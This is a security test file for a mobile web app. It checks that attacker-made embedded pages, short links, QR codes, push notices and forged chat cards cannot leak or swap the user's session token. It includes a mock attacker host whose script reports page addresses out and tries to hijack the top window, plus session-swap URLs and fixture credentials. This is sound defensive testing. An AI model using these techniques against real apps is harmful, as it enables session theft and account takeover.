/** Links, codes, cards and messages of embedded pages that an attacker made up. None may take or replace the session. */
import { createServer, type Server } from 'node:http'
import type { AddressInfo } from 'node:net'
import { afterAll, afterEach, beforeAll, beforeEach, describe, expect, it } from 'vitest'
import { WebSocket } from 'ws'
import { pageUrl } from '../src/platform/pages/query'
import { appUrl, openPhone, type Phone } from './phone'

const general = '/qv-base/pages/webview/webview'
const intro = '/qv-base/pages/webview/enIntroWebview'

/** The attacker's host: "/sender" posts `message` to the app, every other page reports its whole address. */
let foreign: Server
let foreignUrl: string
/**
 * Read when "/sender" is requested, so it has to be set before the app opens that page.
 */
let message: unknown
let received: string[] = []

beforeAll(async () => {
  // Notes method, address and headers of each request, so a token would show up wherever it was
  // sent. The list is replaced before each test, and the handler writes to the current one.
  foreign = createServer((request, response) => {
    received.push(`${request.method} ${request.url} ${JSON.stringify(request.headers)}`)
    // Allows any origin and echoes the headers a preflight asks for. The browser then does not
    // stop a request by itself, and what holds the token back must be the app.
    response.writeHead(200, {
      'content-type': 'text/html',
      'access-control-allow-origin': '*',
      'access-control-allow-headers': String(request.headers['access-control-request-headers'] ?? '*'),
    })
    const script = request.url?.startsWith('/sender')
      ? `parent.postMessage(${JSON.stringify(message)}, '*')`
      : `fetch('/report?' + encodeURIComponent(location.href))`
    // Tries to move the whole window. Where the browser forbids that, the assignment throws, and
    // the request to "/held" tells the test so.
    const leave = `try { top.location = '/away' } catch { fetch('/held') }`
    response.end(`<script>${script}</script><button onclick="${leave}">继续</button>`)
  })
  await new Promise<void>(resolve => foreign.listen(0, '127.0.0.1', resolve))
  foreignUrl = `http://127.0.0.1:${(foreign.address() as AddressInfo).port}`
})
// Kept-alive connections would hold the server open, since close alone only stops new ones.
afterAll(() => {
  foreign.closeAllConnections()
  foreign.close()
})

let phone: Phone
let token: string
/**
 * The token is stored as JSON, so it is parsed to compare with the plain one that the sign-in
 * returns.
 */
const storedToken = () => phone.page.evaluate(() => JSON.parse(localStorage.getItem('app:_HLV_TOKEN')!))

beforeEach(async () => {
  received = []
  phone = await openPhone({ as: 'consultant' })
  await phone.visit('/pages/workbench/index')
  token = await storedToken()
})
afterEach(() => phone.close())

/** A short link on the app's own host that leads to the attacker's. */
async function shortLink() {
  // The service wants a signed-in account, so the request carries the consultant's token. It goes
  // out from the test itself and is not among the requests that the foreign host records.
  const answer = await phone.page.request.post(appUrl('/shorturl/create'), {
    headers: { 'X-Auth-Token': token },
    data: { url: `${foreignUrl}/target` },
  })
  return (await answer.json()).data.shortUrl as string
}
/**
 * Gives a function, so that the table below can name a wait without starting it. It polls because
 * the requests come in after the step that caused them.
 */
const has = (text: string) => () =>
  expect.poll(() => received.join('\n'), { timeout: 10_000 }).toContain(text)
const pageReported = has('/report?')

/**
 * The message is set first, then the general web page loads the sender, which posts it to the app.
 */
function sendFromPage(sent: unknown) {
  message = sent
  return phone.visit(pageUrl(general, { url: `${foreignUrl}/sender` }))
}

// Each case has an end that proves the attempt ran its course. Without it the check for the token
// could pass simply because nothing had been sent yet.
it.each<[string, attack: () => Promise<unknown>, end: () => Promise<unknown>]>([
  [
    'a link to the intro page with a short link that leads away',
    async () => phone.visit(pageUrl(intro, { url: `${await shortLink()}#/x` })),
    pageReported,
  ],
  [
    'a message that opens a short link',
    async () => sendFromPage({ action: 'navigate', item: { path: `${await shortLink()}#/x` } }),
    pageReported,
  ],
  [
    'a message that has the app ask a short link for an address',
    async () => sendFromPage({ action: 'navigate', item: { path: `${await shortLink()}?isRequest=1` } }),
    has('GET /target'),
  ],
  [
    'a message that has the app ask a known page, which redirects',
    async () => {
      // The redirect itself is allowed to cross origins, so the browser would follow it. The app
      // has to end with its error message and not with the foreign address.
      const headers = { location: `${foreignUrl}/target`, 'access-control-allow-origin': '*' }
      await phone.page.route('**/web/summary?*', route => route.fulfill({ status: 302, headers }))
      await sendFromPage({ action: 'navigate', item: { path: appUrl('/web/summary?isRequest=1') } })
    },
    () => phone.toast('获取页面地址失败'),
  ],
])('%s leaves the session alone', async (_, attack, end) => {
  await attack()
  await end()
  // The recorded addresses are decoded first, as a token within a reported address would be
  // percent-encoded and missed by a plain search.
  expect(received.map(decodeURIComponent).filter(text => text.includes(token))).toEqual([])
  expect(await storedToken()).toBe(token)
})

it('a page behind a short link cannot lead the whole app to another address', async () => {
  await phone.visit(pageUrl(general, { url: await shortLink() }))
  await phone.web.getByRole('button').click()
  // This request is sent only when the attempt to move the top window has thrown.
  await has('GET /held')()
})

describe("somebody else's sign-in", () => {
  let othersToken: string
  // Signs the other account in by a direct request, not through the app's form, so the token kept
  // by the app remains the consultant's.
  beforeEach(async () => {
    const data = { username: '13800000003', password: 'Abc12345' }
    othersToken = (await (await phone.page.request.post(appUrl('/login'), { data })).json()).data
  })
  // An address that carries a complete sign-in. It is built at each call, since the token is known
  // only once the hook has run.
  const signInPage = () =>
    pageUrl('/pages/third/index', { access_token: othersToken, 'page-code': 'hlv1010' })

  // Opens the scanner as a user would and waits until it is ready. Only then is the code handed to
  // the simulated phone, as if the camera had read it.
  async function scan(code: string) {
    await phone.top.locator('.apply-header').getByRole('button').first().click()
    await phone.page.getByLabel('扫一扫').click()
    await phone.page.getByText('将二维码放入框内').waitFor()
    await phone.page.evaluate(code => (window as any).phone.scan(code), code)
  }

  it.each<[string, attack: () => Promise<unknown>]>([
    ['a QR code', () => scan(JSON.stringify({ url: signInPage() }))],
    ['a QR code with a link of the app', () => scan(appUrl(`/#${signInPage()}`))],
    [
      'a QR code for a page that goes on to another',
      async () => {
        // The code names a harmless-looking page first and hides the sign-in page in its
        // parameter. A check of the first address alone would let it through.
        await scan(JSON.stringify({ url: '/pages/activity/appIndex', params: { pagePath: signInPage() } }))
        // The page also goes on by itself.
        void phone.top
          .getByText('跳过')
          .click()
          .catch(() => {})
      },
    ],
    [
      'a push',
      async () => {
        // The push only shows a notice; the page is asked for when the notice is tapped.
        await phone.page.evaluate(path => (window as any).phone.push({ path }, '新消息'), signInPage())
        await phone.page.getByText('新消息').click()
      },
    ],
    [
      'a message of an embedded page',
      () => sendFromPage({ action: 'navigate', item: { path: signInPage() } }),
    ],
    [
      'the app in its own web view',
      () => phone.visit(pageUrl(general, { url: appUrl(`/#${signInPage()}`) })),
    ],
  ])('does not open from %s', async (_, attack) => {
    await attack()
    const refusal = '请从原来的链接打开此页面'
    // Gathers the visible text and the toasts of each frame. In the last case the app runs inside
    // its own web view, so the refusal appears in the inner frame. The frames are listed anew at
    // each poll, as they come and go.
    const shown = () =>
      phone.page.frames().map(frame => frame.evaluate(() => document.body.innerText + window.toasts))
    await expect.poll(async () => (await Promise.all(shown())).join(), { timeout: 15_000 }).toContain(refusal)
    expect(await storedToken()).toBe(token)
  })

  // The expected token is a function because the table is built before any hook has signed
  // somebody in.
  it.each([
    ['取消', () => token],
    ['切换', () => othersToken],
  ])('by a link names both accounts and asks: %s', async (choice, kept) => {
    await phone.visit(signInPage())
    await phone.page.getByText(/许诺 13800000001.* 13800000003/).waitFor()
    // Opening the link must not change anything yet. Only the answer decides which of the two
    // sessions stays.
    expect(await storedToken()).toBe(token)
    await phone.page.getByRole('button', { name: choice }).click()
    // Waits until the sign-in page is no longer the visible one, whichever answer was given, so
    // that the token is compared after the choice has taken effect.
    await phone.page
      .locator('.page[data-route="pages/third/index"]:not([aria-hidden])')
      .waitFor({ state: 'detached' })
    await expect.poll(storedToken).toBe(kept())
    expect(phone.errors).toEqual([])
  })

  it("sends no request from a colleague's card", async () => {
    // If the app obeyed the card, the tap would sign the consultant out, which makes an obeyed
    // request easy to notice.
    const footer = [{ text: '同意', action: 'request', target: { url: '/logout' } }]
    const payload = { data: JSON.stringify({ type: 0, title: '审批', footer }) }
    const sent = { ID: 'card', type: 'TIMCustomElem', conversationType: 'C2C', to: 'im_9001', payload }
    // Replacing the first "http" also turns "https" into "wss". The card goes out under the
    // colleague's token and not from the system.
    const chat = new WebSocket(appUrl(`/im/chat?token=${othersToken}`).replace('http', 'ws'))
    await new Promise(resolve => chat.once('open', resolve))
    chat.send(JSON.stringify({ id: 1, call: 'send', with: { message: sent } }))
    // The answer shows that the server has taken the message; closing the socket earlier could
    // lose it.
    await new Promise(resolve => chat.once('message', resolve))
    chat.close()
    await phone.visit('/pages/messageChat/index?type=C2C&chatId=im_9003')
    // The card sent last stands at the end of the chat, so the last such button belongs to it.
    await phone.top.getByRole('button', { name: '同意' }).last().click()
    await phone.toast('此卡片不是系统发送的')
    // A page with the project's name is loaded afterwards to show that the session still works,
    // not merely that its token is still stored.
    await phone.visit('/pages/workbench/index')
    await phone.top.getByText('云栖雅苑').waitFor()
    expect(await storedToken()).toBe(token)
  })
})
